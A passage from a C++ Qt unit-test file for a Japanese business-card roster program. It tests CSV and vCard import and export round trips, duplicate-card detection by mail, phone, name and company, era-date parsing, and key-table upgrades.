    const QByteArray bytes = QStringLiteral("姓,メール\n山田,Y@X.JP\n別人,y@x.jp\n新人,new@x.jp\n").toUtf8();
    int saved = 0;
    transfer::ImportPlan plan = transfer::planImport(r.db(), bytes, QStringLiteral("d.csv"), std::nullopt,
                                                     textfile::Encoding::Auto, transfer::DuplicateMode::Skip);
    // In Skip mode the plan keeps only the new card and skips two.
    QCOMPARE(plan.entries.size(), 1);
    QCOMPARE(plan.skipped.size(), 2);
    QCOMPARE(plan.matches(plan.skipped[0]), QStringList{"No 1 山田［メール］"});
    // In Add mode the two duplicates are saved too, and the plan records them as added.
    plan = importBytes(r, bytes, QStringLiteral("d.csv"), transfer::DuplicateMode::Add, &saved);
    QCOMPARE(saved, 3);
    QCOMPARE(plan.duplicatesAdded.size(), 2);
    QCOMPARE(plan.matches(plan.duplicatesAdded[1]), (QStringList{"No 1 山田［メール］", "2行目 山田［メール］"}));
    QCOMPARE(cardCount(r), 4);
}

void TestCardTransfer::candidatesOutsideJis0208()
{
    // The candidates come by "starting with" on the first letter, which the
    // engine answers loosely for 髙 﨑 ① when no index serves it; the rules
    // decide in the program, so only the same name and company match, with
    // or without the search indexes.
    for (const TempRoster::Indexes ix : {TempRoster::WithIndexes, TempRoster::WithoutIndexes}) {
        TempRoster r(TempRoster::FromScripts, ix);
        saveCards(r.db(), {makeCard({{"SIMEI_MAE", "髙橋"}, {"SIMEI_ATO", "太郎"}, {"KAISYA_NAME", "①商事"}}),
                           makeCard({{"SIMEI_MAE", "﨑橋"}, {"SIMEI_ATO", "太郎"}, {"KAISYA_NAME", "②商事"}}),
                           makeCard({{"SIMEI_MAE", "①橋"}, {"SIMEI_ATO", "太郎"}, {"KAISYA_NAME", "①商事"}})});
        nayose::Index index;
        // Loads from the roster the candidates for this probe card. seal() must come before find.
        transfer::loadCandidateIndex(r.db(), makeCard({{"SIMEI_MAE", "髙橋"}, {"SIMEI_ATO", "太郎"}, {"KAISYA_NAME", "①商事"}}), index);
        index.seal();
        const QList<nayose::Match> m = index.find(makeCard({{"SIMEI_MAE", "髙橋"}, {"SIMEI_ATO", "太郎"}, {"KAISYA_NAME", "①商事"}}));
        // Card 2 has another first letter and card 3 another company, so only card 1 is found.
        QCOMPARE(m.size(), 1);
        QCOMPARE(m[0].id, 1);
    }
}

void TestCardTransfer::duplicateGroups()
{
    nayose::Index index;
    // Cards 1 and 3 share a mail after case folding. Cards 3 and 4 share a phone by digits. Cards
    // 2 and 5 are identical.
    index.add(1, makeCard({{"SIMEI_MAE", "甲"}, {"C_E_MAIL", "a@x.jp"}}));
    index.add(2, makeCard({{"SIMEI_MAE", "乙"}}));
    index.add(3, makeCard({{"SIMEI_MAE", "丙"}, {"P_E_MAIL", "A@X.JP"}, {"C_TEL", "03-1111-2222"}}));
    index.add(4, makeCard({{"SIMEI_MAE", "丁"}, {"P_KEITAI", "0311112222"}}));
    index.add(5, makeCard({{"SIMEI_MAE", "乙"}}));
    index.seal();
    const QList<nayose::Index::Group> g = index.groups();
    QCOMPARE(g.size(), 2);
    // Groups are transitive: cards 1 and 4 share nothing directly, yet join through card 3, and
    // the group's reasons are Mail | Phone.
    QCOMPARE(g[0].ids, (QList<int>{1, 3, 4}));
    QCOMPARE(g[0].reasons, int(nayose::Mail | nayose::Phone));
    QCOMPARE(g[1].ids, (QList<int>{2, 5}));
    // Identical cards with no other key form a group by Content.
    QCOMPARE(g[1].reasons, int(nayose::Content));
}

// ---------------------------------------------------------------- round trips

void TestCardTransfer::vcardCompanyCard_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("sei");
    QTest::addColumn<QString>("mei");
    QTest::addColumn<QString>("company");
    // Our own export of an office's card: the company in FN, N empty.
    QTest::newRow("our export") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:;;;;\r\nFN:株式会社札幌郵便局\r\nORG:株式会社札幌郵便局\r\n"
                                              "X-MEISI-KAISYA:札幌郵便局;株式会社;1\r\nEND:VCARD\r\n")
                                << QString() << QString() << QStringLiteral("札幌郵便局");
    // A company entry: N is empty and FN repeats ORG. The department after ';' does not make it a
    // person.
    QTest::newRow("a phone's company entry") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:;;;;\r\nFN:山田商事\r\nORG:山田商事;総務部\r\nEND:VCARD\r\n")
                                             << QString() << QString() << QStringLiteral("山田商事");
    // Version 2.1 with no N at all is read as a company in the same way.
    QTest::newRow("2.1 without N") << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nFN:山田商事\r\nORG:山田商事\r\nEND:VCARD\r\n")
                                   << QString() << QString() << QStringLiteral("山田商事");
    // With FN only, the name is split at its blank into family and given name.
    QTest::newRow("a person by FN only") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:山田 太郎\r\nEND:VCARD\r\n")
                                         << QStringLiteral("山田") << QStringLiteral("太郎") << QString();
    QTest::newRow("a person with a company") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:山田;太郎;;;\r\nFN:山田 太郎\r\nORG:山田商事\r\nEND:VCARD\r\n")
                                             << QStringLiteral("山田") << QStringLiteral("太郎") << QStringLiteral("山田商事");
}

void TestCardTransfer::vcardCompanyCard()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, sei);
    QFETCH(QString, mei);
    QFETCH(QString, company);
    // The bytes go through a QBuffer, because readVcard reads from a device.
    QBuffer in(&file);
    in.open(QIODevice::ReadOnly);
    cardio::ReadResult result;
    QList<cardio::Entry> got;
    // The type-word table maps 株式会社 to 1, so the type word can be found in ORG. Each entry comes
    // back through the callback, and the test moves it into got.
    cardio::readVcard(in, {{QStringLiteral("株式会社"), 1}}, [&](cardio::Entry &&e) { got.append(std::move(e)); }, result);
    QCOMPARE(got.size(), 1);
    QCOMPARE(got[0].record.text("SIMEI_MAE"), sei);
    QCOMPARE(got[0].record.text("SIMEI_ATO"), mei);
    QCOMPARE(got[0].record.text("KAISYA_NAME"), company);
}

void TestCardTransfer::everyKindRoundTrip_data()
{
    QTest::addColumn<int>("format");
    QTest::newRow("CSV") << int(cardio::Format::Csv);
    QTest::newRow("vCard") << int(cardio::Format::Vcard);
}

// A roster holding every kind of card goes out to a file and back into an
// empty roster: every card comes back byte for byte (null and '' aside,
// which neither format tells apart), with its categories, and the second
// export is the first one's bytes.
void TestCardTransfer::everyKindRoundTrip()
{
    QFETCH(int, format);
    TempRoster from(TempRoster::FromTemplate);
    // Category names hold ';', ',', ':' and '\', characters the formats use to separate or escape.
    addCategory(from, 1, QStringLiteral("取引先;東京"));
    addCategory(from, 2, QStringLiteral("年賀状,2025"));
    addCategory(from, 3, QStringLiteral("C:\\共有\\"));
    QList<card::Record> cards;
    cards << fullCard(1);
    // Offices: company only, with the type word before, after, or in the name.
    cards << makeCard({{"KAISYA_NAME", "札幌郵便局"}, {"KAISYA_SYURUI", "株式会社"}, {"KAISYA_ZENGO", 1}, {"C_YUBIN", "060-0001"},
                       {"C_JYUSYO_KEN", "北海道"}, {"C_JYUSYO_SI", "札幌市中央区"}, {"C_JYUSYO_TYO", "北一条西"}, {"C_BANTI", "1-2-3"},
                       {"C_TEL", "011-111-2222"}, {"TOROKUBI", QDate(2024, 3, 1)}});
    // The type word after the name (KAISYA_ZENGO 2) and only a city.
    cards << makeCard({{"KAISYA_NAME", "旭川郵便局"}, {"KAISYA_SYURUI", "株式会社"}, {"KAISYA_ZENGO", 2}, {"C_JYUSYO_SI", "旭川市"}});
    // The type word inside the name itself, and a department holding ';'.
    cards << makeCard({{"KAISYA_NAME", "株式会社山田"}, {"SYOZOKU_BUSYO", "総務部;庶務課"}});
    // People: without a company, a name in one part, a reading in hiragana.
    cards << makeCard({{"SIMEI_MAE", "佐藤"}, {"SIMEI_ATO", "一郎"}, {"YOMI", "さとう　いちろう"}, {"P_JYUSYO_TYO", "西新宿2丁目"},
                       {"P_BANTI", "8-1"}, {"P_TEL", " 03-1111-2222 "}, {"P_E_MAIL", "Ichiro@Example.JP"}});
    cards << makeCard({{"SIMEI_ATO", "ひかる"}, {"YOMI", "ﾋｶﾙ"}, {"SEX", "女"}});
    // Blanks at the ends of names, a doubled blank in the reading, CRLF in memos and a mailto:
    // mail.
    cards << makeCard({{"SIMEI_MAE", " 前に空白"}, {"SIMEI_ATO", "後に空白 "}, {"YOMI", "ﾏｴ  ｱﾄ"}, {"C_R_MEISYO", " 大阪支店"},
                       {"C_R_TEL", "06-1234-5678"}, {"BIKO", "一行目\r\n二行目"}, {"C_BIKO", "会社メモ\r\n"}, {"C_E_MAIL", "mailto:x@y.jp"}});
    // Only a contact block, only an address, and a card of nothing but a memo.
    cards << makeCard({{"C_R_MEISYO", "連絡先だけ"}, {"C_R_JYUSYO_SI", "大阪市"}, {"C_R_BANTI", "2-4"}});
    cards << makeCard({{"P_JYUSYO_SI", "札幌市"}, {"TOROKUBI", QDate(2020, 1, 2)}});
    cards << makeCard({{"P_BIKO", "メモだけ"}});
    cards << formulaCard();
    // The file carries U+301C and U+2212, but the roster stores their cp932 twins. bytesOf below
    // compares both sides in the roster's bytes.
    cards << makeCard({{"SIMEI_MAE", "波線"}, {"C_BANTI", "1\u301C2"}, {"C_JYUSYO_TYO", "\u2212"}});  // JIS twins, stored as their twins
    // Categories for the first five cards: card 1 gets all three, card 2 gets 1, card 3 none, card
    // 4 gets 3, card 5 gets 2.
    saveCards(from.db(), cards, {{1, 2, 3}, {1}, {}, {3}, {2}});
    // Joint names, also with the characters the fields separate by.
    renmei::write(from.db(), 1, {{QStringLiteral("花子"), QStringLiteral("様")}, {QStringLiteral("一郎"), QStringLiteral("くん")}});
    // Card 5's joint names hold ';', ':' and '\' and are four entries long.
    renmei::write(from.db(), 5, {{QStringLiteral("A;B:C\\D"), QStringLiteral("ちゃん")}, {QStringLiteral("二郎"), QStringLiteral("様")},
                                 {QStringLiteral("三郎"), QStringLiteral("殿")}, {QStringLiteral("四郎"), QStringLiteral("先生")}});

    QTemporaryDir dir;
    const QString file = transfer::exportCards(from.db(), dir.filePath(QStringLiteral("f")), cardio::Format(format));
    TempRoster to(TempRoster::FromTemplate);
    addCategory(to, 1, QStringLiteral("取引先;東京"));
    addCategory(to, 2, QStringLiteral("年賀状,2025"));
    addCategory(to, 3, QStringLiteral("C:\\共有\\"));
    int saved = 0;
    // Add mode saves every card whatever the duplicate rules find. The count must equal the cards
    // exported, with no notes.
    const transfer::ImportPlan plan = importBytes(to, readFile(file), file, transfer::DuplicateMode::Add, &saved);
    QCOMPARE(saved, cards.size());
    QVERIFY2(plan.notes.isEmpty(), qPrintable(plan.notes.join(QLatin1Char('\n'))));

    const QList<card::Record> orig = allCards(from.db()), back = allCards(to.db());
    QCOMPARE(back.size(), orig.size());
    // Strings and nulls are compared as the roster's cp932 bytes. A null turns into an empty
    // string, so null and '' compare alike, and the JIS twins equal their stored forms. Other
    // values are compared by their text.
    auto bytesOf = [](const QVariant &v) {
        return v.typeId() == QMetaType::QString || v.isNull() ? cp932::encodeForRoster(v.toString()) : v.toString().toUtf8();
    };
    for (qsizetype i = 0; i < orig.size(); ++i)
        for (int c = 0; c < card::kColumnCount; ++c)
            QVERIFY2(bytesOf(back[i].values[c]) == bytesOf(orig[i].values[c]),
                     qPrintable(QStringLiteral("card %1 %2: 「%3」 ≠ 「%4」")
                                    .arg(i + 1)
                                    .arg(QString::fromLatin1(card::columns()[c].name), back[i].values[c].toString(),
                                         orig[i].values[c].toString())));
    // Category links and joint names must come back too.
    QCOMPARE(linksOf(to), linksOf(from));
    QCOMPARE(renmei::ofAllCards(to.db()), renmei::ofAllCards(from.db()));
    const QString again = transfer::exportCards(to.db(), dir.filePath(QStringLiteral("g")), cardio::Format(format));
    // A second export from the reimported roster gives the first file's bytes.
    QCOMPARE(readFile(again), readFile(file));
}

void TestCardTransfer::importDates_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("name");
    QTest::addColumn<QDate>("date");  // null: none
    const QDate today = QDate::currentDate();
    // R6.3.1 is Reiwa 6, 2024: Reiwa 1 is 2019.
    QTest::newRow("era date") << QStringLiteral("姓,登録日\n山田,R6.3.1\n").toUtf8() << "a.csv" << QDate(2024, 3, 1);
    QTest::newRow("era date in kanji") << QStringLiteral("姓,登録日\n山田,平成31年4月30日\n").toUtf8() << "a.csv" << QDate(2019, 4, 30);
    QTest::newRow("full-width") << QStringLiteral("姓,登録日\n山田,２０２４／５／６\n").toUtf8() << "a.csv" << QDate(2024, 5, 6);
    // With no date column the card is registered today, whereas an empty date cell gives no date.
    QTest::newRow("no date column: today") << QStringLiteral("姓\n山田\n").toUtf8() << "a.csv" << today;
    QTest::newRow("empty date: none") << QStringLiteral("姓,登録日\n山田,\n").toUtf8() << "a.csv" << QDate();
    QTest::newRow("vCard of another program: today") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:Yamada;Taro;;;\r\nEND:VCARD\r\n") << "a.vcf" << today;
    // Our own vCard with an empty X-MEISI-TOROKUBI gives no date, unlike another program's vCard,
    // which gets today.
    QTest::newRow("our vCard without a date")
        << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:Yamada;Taro;;;\r\nX-MEISI-TOROKUBI:\r\nEND:VCARD\r\n") << "a.vcf" << QDate();
    // H1.1.8 is 8 January 1989, the first day of Heisei.
    QTest::newRow("our vCard, era date") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:Yamada;Taro;;;\r\nX-MEISI-TOROKUBI:H1.1.8\r\nEND:VCARD\r\n")
                                         << "a.vcf" << QDate(1989, 1, 8);
}

void TestCardTransfer::importDates()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, name);
    QFETCH(QDate, date);
    TempRoster r;
    int saved = 0;
    importBytes(r, file, name, transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 1);
    // An invalid expected date stands for a null TOROKUBI.
    QCOMPARE(allCards(r.db()).value(0).value("TOROKUBI"), date.isValid() ? QVariant(date) : QVariant());
}

// ---------------------------------------------------------------- duplicates, more

void TestCardTransfer::keysFromStoredText()
{
    // A UTF-8 file of a Mac holds the JIS twins (−, 〜); the roster keeps
    // their code page 932 twins. Read again, every card is found.
    TempRoster r;
    // The headers map to company 番地, company building and home phone. The lines carry U+2212 and
    // U+301C.
    const QByteArray bytes = QStringLiteral("会社・番地,会社・ビル等,自宅・電話\n"
                                            "1\u22122\u22123,ビル\u301C1F,\n"
                                            "4\u22125,,\n")
                                 .toUtf8();
    int saved = 0;
    importBytes(r, bytes, QStringLiteral("mac.csv"), transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 2);
    // The second import finds both cards. Keys made from the stored cp932 twins agree with keys
    // made from the file's characters.
    const transfer::ImportPlan plan = importBytes(r, bytes, QStringLiteral("mac.csv"), transfer::DuplicateMode::Skip, &saved);
    QCOMPARE(saved, 0);
    QCOMPARE(plan.skipped.size(), 2);
}

void TestCardTransfer::registrationFindsEveryRule_data()
{
    QTest::addColumn<QVariantMap>("card");
    QTest::addColumn<int>("expected");  // the card number found
    QTest::addColumn<int>("reasons");
    // Card 1's company mail, in other case.
    QTest::newRow("mail in other case") << QVariantMap{{"SIMEI_MAE", "新人"}, {"C_E_MAIL", "U0@Example.CO.JP"}} << 1 << int(nayose::Mail);
    // A home mail matching card 2's contact mail across blocks and case.
    QTest::newRow("contact mail") << QVariantMap{{"SIMEI_MAE", "新人"}, {"P_E_MAIL", "r@example.jp"}} << 2 << int(nayose::Mail);
    // A company phone matching card 1's home phone.
    QTest::newRow("home phone") << QVariantMap{{"SIMEI_MAE", "新人"}, {"C_TEL", "045-111-2222"}} << 1 << int(nayose::Phone);
    QTest::newRow("mobile in full width") << QVariantMap{{"SIMEI_MAE", "新人"}, {"P_KEITAI", "０９０（１２３４）５６７８"}} << 2 << int(nayose::Phone);
    // ㈱ is taken off, so 鈴木工業㈱ meets card 2's 鈴木工業 with the same name.
    QTest::newRow("name and company") << QVariantMap{{"SIMEI_MAE", "鈴木"}, {"KAISYA_NAME", "鈴木工業㈱"}} << 2 << int(nayose::NameCompany);
    // Card 3 has the type word and the probe has none. Company and address still match.
    QTest::newRow("company and address") << QVariantMap{{"KAISYA_NAME", "札幌郵便局"}, {"C_JYUSYO_SI", "札幌市中央区"}, {"C_JYUSYO_TYO", "北一条西"}}
                                         << 3 << int(nayose::NameAddress);
    QTest::newRow("same contents") << QVariantMap{{"P_BIKO", "メモだけ"}} << 4 << int(nayose::Content);
    // Card 5 goes in by a raw insert, outside CardStore, yet it must be found by its contact
    // phone.
    QTest::newRow("added by an older program") << QVariantMap{{"SIMEI_MAE", "新人"}, {"C_R_TEL", "03-9999-0000"}} << 5 << int(nayose::Phone);
    // Card 6 is deleted before the search, so its mail finds nothing.
    QTest::newRow("a deleted card's mail") << QVariantMap{{"SIMEI_MAE", "新人"}, {"C_E_MAIL", "gone@example.jp"}} << 0 << 0;
    QTest::newRow("nothing") << QVariantMap{{"SIMEI_MAE", "新人"}, {"C_TEL", "03-0000-0000"}} << 0 << 0;
}

// 登録 reads the candidates of every rule through the key table kept with
// the cards, on rosters made by the scripts and on an older roster given
// the table by the upgrade.
void TestCardTransfer::registrationFindsEveryRule()
{
    QFETCH(QVariantMap, card);
    QFETCH(int, expected);
    QFETCH(int, reasons);
    // Each row runs on a roster made by the scripts, and again on one whose key tables are removed
    // and then added back by the upgrade.
    for (const bool upgraded : {false, true}) {
        TempRoster r(TempRoster::FromTemplate);
        if (upgraded) {
            // An older roster: no key table until the upgrade.
            for (const char *drop : {"drop trigger T_MEISI_KEY", "drop table T_MEISI_KEY", "drop table T_MEISI_KEY_MATI"})
                r.db().executeImmediate(QString::fromLatin1(drop));
            QVERIFY(!cardkeys::present(r.db()));
        }
        // Four cards numbered 1 to 4, in the order the data rows expect.
        saveCards(r.db(), {makeCard({{"SIMEI_MAE", "一"}, {"C_E_MAIL", "u0@example.co.jp"}, {"P_TEL", "045-111-2222"}}),
                           makeCard({{"SIMEI_MAE", "鈴木"}, {"KAISYA_NAME", "鈴木工業"}, {"C_R_E_MAIL", "R@example.jp"},
                                     {"C_R_KEITAI", "090-1234-5678"}}),
                           makeCard({{"KAISYA_NAME", "札幌郵便局"}, {"KAISYA_SYURUI", "株式会社"}, {"C_JYUSYO_SI", "札幌市中央区"},
                                     {"C_JYUSYO_TYO", "北一条西"}}),
                           makeCard({{"P_BIKO", "メモだけ"}})});
        if (upgraded) {
            // The upgrade adds the missing key tables from the script folder. More than four key
            // rows afterwards means the cards already stored got their keys.
            roster::addMissing(r.db(), roster::missingAdditions(r.db()), rosterScriptFolder());
            QVERIFY(cardkeys::present(r.db()));
            QVERIFY(r.scalar(QStringLiteral("select count(*) from T_MEISI_KEY")).toInt() > 4);
        }
        // A card written by an older program, which knows nothing of the keys.
        r.exec(QStringLiteral("insert into T_MEISI (M_NO, SIMEI_MAE, C_R_TEL) values (5, :s, '03-9999-0000')"),
               {{QStringLiteral("s"), QStringLiteral("古い")}});
        // A deleted card takes its keys with it.
        saveCards(r.db(), {makeCard({{"SIMEI_MAE", "消える"}, {"C_E_MAIL", "gone@example.jp"}})});
        nayose::Index keys;
        // Catching up brings the keys up to date, so card 6 has keys before it is deleted. The
        // index filled here is not used.
        cardkeys::catchUp(r.db(), keys);
        QVERIFY(r.scalar(QStringLiteral("select count(*) from T_MEISI_KEY where M_NO = 6")).toInt() > 0);
        CardStore(r.db()).deleteCard(6);
        // Deleting card 6 removes its keys as well.
        QCOMPARE(r.scalar(QStringLiteral("select count(*) from T_MEISI_KEY where M_NO = 6")).toInt(), 0);

        nayose::Index index;
        // Loads the candidates for the probe card from the key table, then applies the rules to
        // them.
        transfer::loadCandidateIndex(r.db(), makeCard(card), index);
        const QList<nayose::Match> m = index.find(makeCard(card));
        QCOMPARE(m.size(), expected ? 1 : 0);
        if (expected) {
            QCOMPARE(m[0].id, expected);
            QCOMPARE(m[0].reasons, reasons);
        }
        // Every card has its keys now, the older program's too.
        QCOMPARE(r.scalar(QStringLiteral("select count(*) from T_MEISI_KEY_MATI")).toInt(), 0);
        QVERIFY(r.scalar(QStringLiteral("select count(*) from T_MEISI_KEY where M_NO = 5")).toInt() > 0);
    }
}

// Runs the tests without a GUI application. The moc include below is needed because the Q_OBJECT
// class is declared in this .cpp file.
QTEST_GUILESS_MAIN(TestCardTransfer)
#include "test_card_transfer.moc"
